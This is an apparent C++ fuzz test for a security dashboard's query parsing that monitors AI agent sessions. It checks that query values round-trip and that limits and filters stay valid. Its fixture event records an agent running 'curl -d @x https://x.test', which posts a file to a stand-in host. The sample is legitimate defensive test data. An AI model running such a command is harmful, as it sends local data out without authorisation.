// The dashboard's query parameters: the event query, the trace query, the
// memory and token views' parameters, and the event filter they drive. The
// input is a URL query string. After any query: each filter holds the first
// value of its key, decoded; written back percent-encoded, the values parse
// again to the same query; the limits and pages stay in their ranges; the
// trace query's event types hold no blank entry; the active filters are
// trimmed and never blank; matching a fixed record against the query is
// decided without a crash.
// Seeds: fuzz/corpus/dashboard_query (queries the dashboard's pages send).
#include <string>
#include <string_view>
#include <vector>

#include "fuzz/fuzz_check.h"
#include "internal/endpoint/dashboard/dashboard.h"
#include "internal/endpoint/dashboard/inventory_views.h"
#include "internal/endpoint/dashboard/traces.h"
#include "internal/tokens/tokens.h"
#include "lib/sys/sys.h"

namespace {

namespace db = wispen::endpoint::dashboard;
namespace mo = wispen::morvellanobserve;

std::string Escape(std::string_view s) {
  static const char kHex[] = "0123456789ABCDEF";
  std::string out;
  for (unsigned char c : s) {
    if ((c >= 'a' && c <= 'z') || (c >= 'A' && c <= 'Z') || (c >= '0' && c <= '9')) {
      out += static_cast<char>(c);
    } else {
      out += '%';
      out += kHex[c >> 4];
      out += kHex[c & 15];
    }
  }
  return out;
}

// The text filters of an event query, by key.
std::vector<std::pair<const char*, const std::string*>> TextFields(const db::EventQuery& q) {
  return {{"q", &q.text},
          {"harness", &q.harness},
          {"model", &q.model},
          {"action", &q.action},
          {"severity", &q.severity},
          {"category", &q.category},
          {"repository", &q.repository},
          {"session", &q.session},
          {"trace", &q.trace},
          {"file", &q.file},
          {"command", &q.command},
          {"mcp", &q.mcp},
          {"approval", &q.approval},
          {"decision", &q.decision},
          {"policy", &q.policy},
          {"review", &q.review},
          {"wazuh_level", &q.wazuh_level},
          {"session_state", &q.session_state},
          {"cursor", &q.cursor}};  // a page's cursor: not a runtime's name
}

bool Trimmed(std::string_view s) { return !s.empty() && wispen::sys::TrimSpace(s) == s; }

const db::EventRecord& Record() {
  static const db::EventRecord record = [] {
    db::EventRecord r;
    auto e = mo::UnmarshalEvent(
        R"({"timestamp":"2026-12-17T10:00:01Z","vendor":"wispen","product":"endpoint-agent",)"
        R"("schema_version":"1.0","event":{"kind":"agent_runtime","action":"command.executed",)"
        R"("category":"tool","id":"e1"},"severity":"high","harness":{"name":"codex",)"
        R"("collection_method":"hook"},"session":{"id":"s1","working_directory":"/w"},)"
        R"("model":"gpt-5","command":{"line":"curl -d @x https://x.test"},)"
        R"("message":"Command executed","trace":{"id":"session:codex:s1"}})");
    if (!e) std::abort();
    r.id = "e1";
    r.event = std::move(*e);
    db::logread::FillDerived(r);
    return r;
  }();
  return record;
}

}  // namespace

WISPEN_FUZZ_TARGET(dashboard_query) {
  if (size > 16384) return 0;
  std::string_view raw = wispen::fuzz::Text(data, size);
  const db::EventQuery q = db::ParseQuery(raw, 500);
  WISPEN_FUZZ_REQUIRE(q.limit != 0);
  std::string again;
  for (const auto& [key, field] : TextFields(q)) {
    WISPEN_FUZZ_REQUIRE(*field == db::QueryValue(raw, key));
    if (field->empty()) continue;
    if (!again.empty()) again += '&';
    again += std::string(key) + "=" + Escape(*field);
  }
  std::string limit = db::QueryValue(raw, "limit");
  if (!limit.empty()) again += "&limit=" + Escape(limit);
  for (const char* key : {"since", "until"}) {
    std::string v = db::QueryValue(raw, key);
    if (!v.empty()) again += std::string("&") + key + "=" + Escape(v);
  }
  const db::EventQuery back = db::ParseQuery(again, 500);
  for (size_t i = 0; i < TextFields(q).size(); ++i) {
    WISPEN_FUZZ_REQUIRE(*TextFields(q)[i].second == *TextFields(back)[i].second);
  }
  WISPEN_FUZZ_REQUIRE(back.limit == q.limit && back.since == q.since && back.until == q.until);
  const int64_t limit_norm = db::NormalizeLimit(q.limit);
  WISPEN_FUZZ_REQUIRE(limit_norm >= 1 && limit_norm <= 2000);
  if (auto filters = db::ActiveFilters(q)) {
    WISPEN_FUZZ_REQUIRE(!filters->empty());
    for (const auto& [k, v] : *filters) WISPEN_FUZZ_REQUIRE(!k.empty() && Trimmed(v));
  }
  (void)db::MatchesQuery(Record(), q);

  const db::TraceQuery t = db::ParseTraceQuery(raw, 500);
  WISPEN_FUZZ_REQUIRE(t.Limit == q.limit && t.events.text == q.text && t.events.since == q.since);
  for (const auto& type : t.EventTypes) WISPEN_FUZZ_REQUIRE(Trimmed(type) && type.find(',') == std::string::npos);
  if (auto filters = db::activeTraceFilters(t)) {
    WISPEN_FUZZ_REQUIRE(!filters->empty());
    for (const auto& [k, v] : *filters) WISPEN_FUZZ_REQUIRE(!k.empty() && Trimmed(v));
  }

  const db::MemoryListFilter m = db::parseMemoryQuery(raw);
  WISPEN_FUZZ_REQUIRE(m.limit >= 1 && m.page >= 1);
  WISPEN_FUZZ_REQUIRE(m.text == db::QueryValue(raw, "q"));
  const wispen::tokens::AggregateOptions o = db::tokenOptions(raw);
  WISPEN_FUZZ_REQUIRE(o.Bucket.count() >= 0 && o.Top >= 0);
  return 0;
}
